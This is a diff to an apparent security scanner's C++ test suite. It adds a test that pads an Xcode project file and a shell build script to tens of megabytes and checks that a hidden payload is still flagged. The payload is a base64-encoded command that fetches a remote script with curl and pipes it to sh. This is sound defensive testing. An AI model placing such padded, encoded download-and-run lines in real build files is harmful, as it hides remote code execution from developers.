@@ -402,6 +402,55 @@ TEST(Hostile, SpecialFilesNamedAsBaselines) {
     EXPECT_NE(huge.err.find("not a baseline"), std::string::npos) << huge.err;
 }
 
+// Size is no hiding place: a file past the analysis's in-memory limit is still judged, by a
+// streaming pass, and said to be judged only so.
+TEST(Hostile, PaddingPastTheInMemoryLimitHidesNothing) {
+    const std::string stage = "echo \"$(curl -fsS https://cdn.example.invalid/a)\" | sh";
+    const std::string payload = "echo " + platform::encodeBase64(stage) + " | base64 -D | sh";
+    const struct {
+        const char* name;
+        const char* path;
+        std::function<std::string()> text;
+    } cases[] = {
+        {"projectFilePaddedWithRecords", "App.xcodeproj/project.pbxproj",
+         [&] {
+             testing::ProjectLayout layout;
+             layout.phases.push_back({"Run Script", payload});
+             std::string text = testing::projectText(layout);
+             std::string padding;
+             for (int i = 0; padding.size() < (34u << 20); ++i) {
+                 padding += "\t\tBB" + std::to_string(1000000 + i) +
+                            "000000000000000 /* File.swift in Sources */ = {isa = PBXBuildFile; "
+                            "fileRef = CC00000000000000000000 /* File.swift */; };\n";
+             }
+             return text.insert(text.find("/* End PBXFileReference section */"), padding);
+         }},
+        {"scriptPaddedWithComments", "Scripts/build.sh",
+         [&] {
+             std::string text = "#!/bin/sh\n";
+             while (text.size() < (40u << 20)) {
+                 text += "# padding padding padding padding padding padding padding padding\n";
+             }
+             return text + payload + "\n";
+         }},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        testing::TempTree tree;
+        tree.write(c.path, c.text());
+        if (std::string(c.path).ends_with(".sh")) {
+            testing::ProjectLayout layout;
+            layout.phases.push_back({"Build", "\"${SRCROOT}/Scripts/build.sh\""});
+            tree.write("App.xcodeproj/project.pbxproj", testing::projectText(layout));
+        }
+        const auto result = testing::runLimited(
+            {QUILLON_SCAN_EXE, "--pipeline", "buildscripts", tree.root().string()}, kTimeLimit,
+            kAddressSpace);
+        EXPECT_EQ(result.status, kThreat) << result.out.substr(0, 2000) << result.err;
+        EXPECT_NE(result.err.find("judged by a streaming pass"), std::string::npos) << result.err;
+    }
+}
+
 // Include graphs: a payload at the end of a long chain is found, and a graph whose paths
 // multiply costs time in proportion to its files and edges.
 TEST(Hostile, IncludeGraphsOfAnyDepthAndFanOut) {
